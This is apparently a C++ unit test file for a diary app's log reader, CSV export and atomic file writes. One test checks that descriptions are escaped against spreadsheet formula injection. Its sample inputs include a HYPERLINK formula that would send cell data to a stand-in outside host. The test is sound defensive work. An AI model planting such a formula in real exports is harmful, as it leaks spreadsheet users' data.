// All days at once, for the overview and the export: which days, in which order, with which
// totals, and the export's exact bytes; and the one-step replacement of a whole file.
#include "DayLogTestSupport.h"

#include "daylog/AtomicFile.h"
#include "daylog/Export.h"
#include "daylog/LogDays.h"

#include <gtest/gtest.h>

#include <cerrno>
#include <cstdint>
#include <cstring>
#include <fcntl.h>
#include <set>
#include <string>
#include <sys/stat.h>
#include <unistd.h>
#include <vector>

namespace daylogtest {
namespace {

using LogDaysTest = DayLogTest;

// Days out of date order, a duplicated day, a header that is no date, an entry before any
// section, Windows-1252 and UTF-8 descriptions, fields that need quotes, and an empty day.
const std::string kLog = "\t\"voor alles\"\t1.00\r\n"
                         "[05/13/2002]\r\nTotaal=3.50\r\n\t\"Kaas, belegen\"\t2.00\r\n\t\"Cr\xe8me \"\"fra\xee"
                         "che\"\"\"\t1.50\r\n"
                         "[12/31/2001]\r\nTotaal=61.00\r\n\t\"Taart\"\t61.00\r\n"
                         "[notadate]\r\nTotaal=5.00\r\n\t\"Weg\"\t5.00\r\n"
                         "[02/30/2002]\r\nTotaal=1.00\r\n\t\"Bestaat niet\"\t1.00\r\n"
                         "[05/12/2002]\r\nTotaal=0.00\r\n"
                         "[05/13/2002]\r\nTotaal=9.00\r\n\t\"Tweede keer\"\t9.00\r\n"
                         "[01/02/2002]\r\nTotaal=0.13\r\n\t\"M\xc3\xbcsli\"\t0.125\r\n";

TEST_F(LogDaysTest, DaysComeInDateOrderAsTheMainWindowShowsThem)
{
    WriteBytes(log, kLog);
    std::vector<CLogDatedDay> days;
    ASSERT_FALSE(LogReadAllDays(CString(log.string()), days).Failed());
    std::vector<std::string> got;
    for (const CLogDatedDay& day : days) {
        CString line;
        line.Format("%04d-%02d-%02d %s %zu %.2f", day.year, day.month, day.day, day.key.GetString(),
                    day.content.rows.size(), day.total);
        got.push_back(line.Str());
    }
    EXPECT_EQ(got, (std::vector<std::string>{"2001-12-31 12/31/2001 1 61.00", "2002-01-02 01/02/2002 1 0.12",
                                             "2002-05-12 05/12/2002 0 0.00", "2002-05-13 05/13/2002 2 3.50"}));
}

TEST_F(LogDaysTest, ExportIsRfc4180InUtf8WithCrLf)
{
    WriteBytes(log, kLog);
    std::vector<CLogDatedDay> days;
    ASSERT_FALSE(LogReadAllDays(CString(log.string()), days).Failed());
    EXPECT_EQ(ExportCsvOf(days), "date,description,points\r\n"
                                 "2001-12-31,Taart,61.00\r\n"
                                 "2002-01-02,M\xc3\xbcsli,0.12\r\n"
                                 "2002-05-13,\"Kaas, belegen\",2.00\r\n"
                                 "2002-05-13,Cr\xc3\xa8me fra\xc3\xae"
                                 "che,1.50\r\n");
    // A description with a quote or a line break is quoted, its quotes doubled.
    CLogDatedDay day;
    day.year = 2002, day.month = 5, day.day = 1;
    day.content.rows = {{"Ei \"groot\"", 1}, {"a\rb", 2}, {"", 0}};
    EXPECT_EQ(ExportCsvOf({day}), "date,description,points\r\n"
                                  "2002-05-01,\"Ei \"\"groot\"\"\",1.00\r\n"
                                  "2002-05-01,\"a\rb\",2.00\r\n"
                                  "2002-05-01,,0.00\r\n");
}

// A spreadsheet runs a field starting with one of =+-@, a tab or a CR as a formula; such a
// description goes out quoted with a single quote before it, whatever else it holds.
TEST_F(LogDaysTest, ADescriptionASpreadsheetWouldRunIsExportedAsText)
{
    const struct {
        const char* description;
        const char* field;
    } cases[] = {
        {"=1+1", "\"'=1+1\""},
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\""},
        {"+31 6", "\"'+31 6\""},
        {"-10% vet", "\"'-10% vet\""},
        {"@SUM(A1)", "\"'@SUM(A1)\""},
        {"\tTab", "\"'\tTab\""},
        {"\rCR", "\"'\rCR\""},
        // Only the first character counts.
        {"Yoghurt -10%", "Yoghurt -10%"},
        {" =1", " =1"},
        {"'=1", "'=1"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.description);
        CLogDatedDay day;
        day.year = 2002, day.month = 5, day.day = 1;
        day.content.rows = {{c.description, 1.5}};
        EXPECT_EQ(ExportCsvOf({day}), std::string("date,description,points\r\n2002-05-01,") + c.field + ",1.50\r\n");
    }
}

TEST_F(LogDaysTest, AMissingLogHasNoDaysAndAnUnreadableOneFails)
{
    std::vector<CLogDatedDay> days(1);
    bool missing = false;
    EXPECT_EQ(LogReadAllDays(CString(log.string()), days, &missing), CFileResult{});
    EXPECT_TRUE(days.empty());
    EXPECT_TRUE(missing);
    WriteBytes(log, "");
    EXPECT_EQ(LogReadAllDays(CString(log.string()), days, &missing), CFileResult{});
    EXPECT_FALSE(missing) << "an empty log is there";
    fs::remove(log);
    EXPECT_EQ(ExportCsvOf(days), "date,description,points\r\n");
    fs::create_directory(log);
    EXPECT_EQ(LogReadAllDays(CString(log.string()), days), (CFileResult{FileProblem::LogUnreadable, EISDIR}));
    LogReadSeam() = [](FILE* real) { return FailingAfter(real, 40); };
    fs::remove(log);
    WriteBytes(log, kLog);
    EXPECT_EQ(LogReadAllDays(CString(log.string()), days), (CFileResult{FileProblem::LogUnreadable, EIO}));
    EXPECT_TRUE(days.empty());
}

// What keeps an export from being written, for the window and the command line to tell: a
// target that is a data file (the file named, also through a link or standard output appended
// to it), a log that cannot be read; nothing is written then. A log that is not there is said.
TEST_F(LogDaysTest, AnExportSaysWhatKeptItFromBeingWritten)
{
    WriteBytes(log, kLog);
    const CString logPath(log.string());
    const std::vector<CString> keep = {logPath, CString((dir / "minvaroDB.txt").string())};
    const CString csv((dir / "uit.csv").string());
    fs::create_symlink("minvaro.log", dir / "link.csv");
    EXPECT_EQ(ExportCsv(logPath, CString((dir / "link.csv").string()), stdout, keep),
              (CFileResult{FileProblem::ExportOverDataFile, 0, logPath}));
    EXPECT_EQ(ExportCsv(logPath, keep[1], stdout, keep), (CFileResult{FileProblem::ExportOverDataFile, 0, keep[1]}));
    FILE* appended = std::fopen(log.c_str(), "a");
    ASSERT_NE(appended, nullptr);
    EXPECT_EQ(ExportCsv(logPath, "-", appended, keep), (CFileResult{FileProblem::ExportOverDataFile, 0, logPath}));
    std::fclose(appended);
    EXPECT_EQ(ReadBytes(log), kLog);
    EXPECT_FALSE(fs::exists(dir / "minvaroDB.txt"));

    LogReadSeam() = [](FILE* real) { return FailingAfter(real, 40); };
    EXPECT_EQ(ExportCsv(logPath, csv, stdout, keep), (CFileResult{FileProblem::LogUnreadable, EIO}));
    EXPECT_FALSE(fs::exists(dir / "uit.csv"));
    LogReadSeam() = nullptr;

    fs::remove(log);
    bool missing = false;
    EXPECT_EQ(ExportCsv(logPath, csv, stdout, keep, &missing), CFileResult{});
    EXPECT_TRUE(missing);
    EXPECT_EQ(ReadBytes(dir / "uit.csv"), "date,description,points\r\n");
}

TEST_F(LogDaysTest, AWholeFileIsReplacedInOneStepKeepingItsLinkAndMode)
{
    const fs::path target = dir / "echt.csv";
    WriteBytes(target, "oud");
    ::chmod(target.c_str(), 0640);
    fs::create_symlink("echt.csv", dir / "link.csv");
    ASSERT_FALSE(FileReplace(CString((dir / "link.csv").string()), "nieuw").Failed());
    EXPECT_TRUE(fs::is_symlink(dir / "link.csv"));
    EXPECT_EQ(ReadBytes(target), "nieuw");
    EXPECT_EQ(fs::status(target).permissions(), fs::perms(0640));
    EXPECT_EQ(FilesIn(dir), (std::set<std::string>{"echt.csv", "link.csv"}));
    // A folder that is not there: nothing is made, and the failure says why.
    EXPECT_EQ(FileReplace(CString((dir / "nergens" / "x.csv").string()), "x"),
              (CFileResult{FileProblem::NotWritten, ENOENT}));
    EXPECT_EQ(FilesIn(dir), (std::set<std::string>{"echt.csv", "link.csv"}));
}

// What cannot be renamed over is written into, as a shell's ">" would, and its real error told;
// a folder is refused as one.
TEST_F(LogDaysTest, ATargetThatIsNoFileIsWrittenIntoOrRefused)
{
    fs::create_symlink("/dev/full", dir / "vol.csv");
    fs::create_directory(dir / "map");
    const struct {
        std::string target;
        bool written;
        int error;
    } cases[] = {
        {"/dev/null", true, 0},
        {"/dev/full", false, ENOSPC},
        {(dir / "vol.csv").string(), false, ENOSPC},
        {(dir / "map").string(), false, EISDIR},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.target);
        EXPECT_EQ(FileReplace(CString(c.target), "date,description,points\r\n"),
                  (c.written ? CFileResult{} : CFileResult{FileProblem::NotWritten, c.error}));
    }
    EXPECT_TRUE(fs::is_symlink(dir / "vol.csv"));
    EXPECT_TRUE(fs::is_empty(dir / "map"));

    // A named pipe with a reader: the bytes arrive through it.
    const fs::path pipe = dir / "pijp";
    ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
    const int reader = ::open(pipe.c_str(), O_RDONLY | O_NONBLOCK);
    ASSERT_GE(reader, 0);
    EXPECT_FALSE(FileReplace(CString(pipe.string()), "door de pijp").Failed());
    char got[32] = {};
    EXPECT_EQ(::read(reader, got, sizeof got), 12);
    ::close(reader);
    EXPECT_STREQ(got, "door de pijp");
    EXPECT_EQ(FilesIn(dir), (std::set<std::string>{"vol.csv", "map", "pijp"}));
}

// A whole file is read only when it is a regular one of at most the size asked for; what kept it
// from being read is in errno.
TEST_F(LogDaysTest, AWholeFileIsReadOnlyWhenItIsARegularFileOfTheSizeAllowed)
{
    WriteBytes(dir / "tien.txt", "0123456789");
    fs::create_directory(dir / "map");
    ASSERT_EQ(::mkfifo((dir / "pijp").c_str(), 0600), 0);
    const struct {
        std::string name;
        std::size_t max;
        int error; // 0: read
    } cases[] = {
        {"tien.txt", 10, 0}, {"tien.txt", 9, EFBIG}, {"map", 10, EISDIR}, {"pijp", 10, EINVAL}, {"weg.txt", 10, ENOENT},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name + " up to " + std::to_string(c.max));
        std::string bytes = "oud";
        errno = 0;
        EXPECT_EQ(FileReadWhole(CString((dir / c.name).string()), bytes, c.max), c.error == 0);
        EXPECT_EQ(errno, c.error);
        if (c.error == 0) {
            EXPECT_EQ(bytes, "0123456789");
        }
    }
}

// The digest tells a food database read again from the one loaded: every change of a byte, and
// every change of length (also by NULs, which add nothing to a word), changes it, wherever it
// falls among the 32-byte blocks, the 8-byte words and the bytes after them.
TEST(FileDigest, ChangesWithEveryByteAndTheLength)
{
    std::string base(77, 'a');
    for (std::size_t i = 0; i < base.size(); ++i)
        base[i] = static_cast<char>('a' + i % 26);
    std::set<std::uint64_t> seen = {FileDigest(base)};
    EXPECT_EQ(FileDigest(base), FileDigest(std::string(base)));
    for (std::size_t at = 0; at < base.size(); ++at)
        for (const unsigned char flip : {0x01, 0x80}) {
            std::string changed = base;
            changed[at] = static_cast<char>(changed[at] ^ flip);
            EXPECT_TRUE(seen.insert(FileDigest(changed)).second) << "byte " << at << " flipped by " << int(flip);
        }
    // The top bit of two bytes eight apart, which a plain multiply-and-add would let cancel.
    std::string twice = base;
    twice[7] = static_cast<char>(twice[7] ^ 0x80);
    twice[15] = static_cast<char>(twice[15] ^ 0x80);
    EXPECT_TRUE(seen.insert(FileDigest(twice)).second);
    for (std::size_t length = 0; length <= base.size(); ++length)
        EXPECT_TRUE(seen.insert(FileDigest(std::string(length, '\0'))).second) << length << " NULs";
}

} // namespace
} // namespace daylogtest
